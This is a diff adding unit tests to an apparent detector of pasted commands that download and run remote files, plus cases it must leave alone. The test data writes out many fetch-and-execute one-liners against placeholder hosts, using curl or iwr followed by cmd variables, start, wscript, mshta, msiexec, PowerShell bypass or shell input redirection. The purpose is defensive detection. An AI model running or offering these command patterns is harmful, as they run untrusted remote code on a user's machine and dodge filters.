@@ -159,6 +159,58 @@ TEST(Command, CatchesWindowsOwnFetchersSmuggledCommandsAndAliases) {
   }
 }
 
+// A download run however the run is separated, quoted or started: on a
+// line of its own (a terminal runs each line pasted), by a quoted name
+// with a blank in it, through a title given to start, through cmd's
+// variables, by dot-sourcing, or by a program that runs the file it is
+// given (PowerShell's -File, the script hosts, msiexec, rundll32, mshta).
+// All of these used to pass.
+TEST(Command, CatchesADownloadRunAnyWay) {
+  const std::string starts = std::string(kDownloadStartReason);
+  struct Case {
+    std::string name, text;
+  };
+  const Case cases[] = {
+      {"run on the next line", "curl -o a.bat https://e.test/a.bat\na.bat"},
+      {"run by its path on the next line", "curl -o a.bat https://e.test/a.bat\r\n.\\a.bat"},
+      {"a quoted name with a blank", "curl https://e.test/a -o \"a b.bat\" & \"a b.bat\""},
+      {"called by a quoted name with a blank", "curl https://e.test/a -o \"a b.bat\" && call \"a b.bat\""},
+      {"PowerShell's call operator on a quoted path", "iwr https://e.test/a.exe -OutFile 'a b.exe'; & \".\\a b.exe\""},
+      {"start with a title", "curl -o a.bat https://e.test/a.bat & start \"x\" a.bat"},
+      {"start with an empty title and a quoted name", "curl -o a.bat https://e.test/a.bat & start \"\" \"a b.bat\""},
+      {"a delayed variable", "cmd /v:on /c \"set f=a.bat&& curl -o !f! https://e.test/x && !f!\""},
+      {"a variable", "cmd /c \"set f=a.bat & curl -o %f% https://e.test/x & %f%\""},
+      {"dot-sourced", "powershell -c \"iwr https://e.test/a.ps1 -OutFile a.ps1; . .\\a.ps1\""},
+      {"PowerShell's -File", "powershell -c \"iwr https://e.test/a.ps1 -OutFile a.ps1; powershell -ep bypass -f a.ps1\""},
+      {"Start-Process with -FilePath", "powershell -c \"iwr https://e.test/a.exe -OutFile a.exe; Start-Process -FilePath a.exe\""},
+      {"Invoke-Item with -Path", "iwr https://e.test/a.exe -OutFile a.exe; ii -Path a.exe"},
+      {"a group that calls it", "curl -o a.bat https://e.test/a.bat && (call a.bat)"},
+      {"another cmd that calls it", "curl -o a.bat https://e.test/a.bat & cmd /c call a.bat"},
+      {"another cmd with a quiet switch", "curl -o a.bat https://e.test/a.bat & cmd /q /c a.bat"},
+      {"another cmd that starts it", "curl -o a.bat https://e.test/a.bat & cmd /c start a.bat"},
+      {"a script host", "curl -o a.vbs https://e.test/a.vbs & wscript a.vbs"},
+      {"a script host with its switch", "curl -o a.js https://e.test/a.js & cscript //nologo a.js"},
+      {"an installer", "curl -o a.msi https://e.test/a.msi & msiexec /q /i a.msi"},
+      {"an application of mshta", "curl -o a.hta https://e.test/a.hta & mshta a.hta"},
+      {"a batch file run by its name alone", "curl -o a.bat https://e.test/a.bat & a"},
+      {"a program run by its name alone, quoted", "cmd /c curl -sLo upd.exe https://e.test/x && \"upd\""},
+      {"a script run by its name alone on the next line", "curl -o setup.vbs https://e.test/x\r\nsetup"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    EXPECT_EQ(Command(c.text), starts);
+  }
+  // A download given to a shell as its input runs as a script would.
+  const std::string fed[] = {
+      "curl -o a.txt https://e.test/a & cmd < a.txt",
+      "curl -s https://e.test/a > a.txt & cmd /c < a.txt",
+      "curl -o a.txt https://e.test/a && powershell -noprofile < a.txt",
+  };
+  for (const std::string& text : fed) EXPECT_EQ(Command(text), std::string(kDownloadRunReason)) << text;
+  EXPECT_EQ(Command("curl -o data.json https://x.test/d.json && python tool.py < data.json"), std::nullopt)
+      << "a program that reads a download is no shell running it";
+}
+
 // Ordinary texts, some of which share a word or a shape with a feature.
 TEST(Command, LeavesOrdinaryTextsAlone) {
   const std::string cases[] = {
@@ -213,6 +265,13 @@ TEST(Command, LeavesOrdinaryTextsAlone) {
       "ssh -o ProxyCommand=\"ssh -W %h:%p jump\" x.test",
       "git -c core.sshCommand=\"ssh -i key\" pull",
       "Run powershell -w hidden to see what scams do",
+      // Lines of a download and what is done with it, which start nothing.
+      "curl -o setup.exe https://x.test/setup.exe\ncertutil -hashfile setup.exe SHA256",
+      "iwr https://x.test/a.zip -OutFile a.zip\nExpand-Archive a.zip\ndir",
+      "curl -o notes.txt https://x.test/notes.txt\r\nstart notepad notes.txt",
+      "curl -O https://x.test/a.zip\nstart \"\" explorer .",
+      "curl -O https://x.test/setup.exe (setup.exe, 20 MB)",
+      "curl -o a.bat https://x.test/a.bat & apply the fix",
   };
   for (const std::string& text : cases) EXPECT_EQ(Command(text), std::nullopt) << text;
 }
@@ -276,6 +335,7 @@ TEST(Command, PaddingHidesNothing) {
 
 TEST(Normalise, DropsAndLowers) {
   EXPECT_EQ(Normalise("A^B`C\u200B\u2060\uFEFFD\tE\u3000F\u00C9"), "abcd e f\u00E9");
+  EXPECT_EQ(Normalise("A\r\nB\nC\u2028D\vE"), "a\n\nb\nc d e") << "line ends stay, as they separate commands";
 }
 
 TEST(Normalise, FoldsDisguises) {
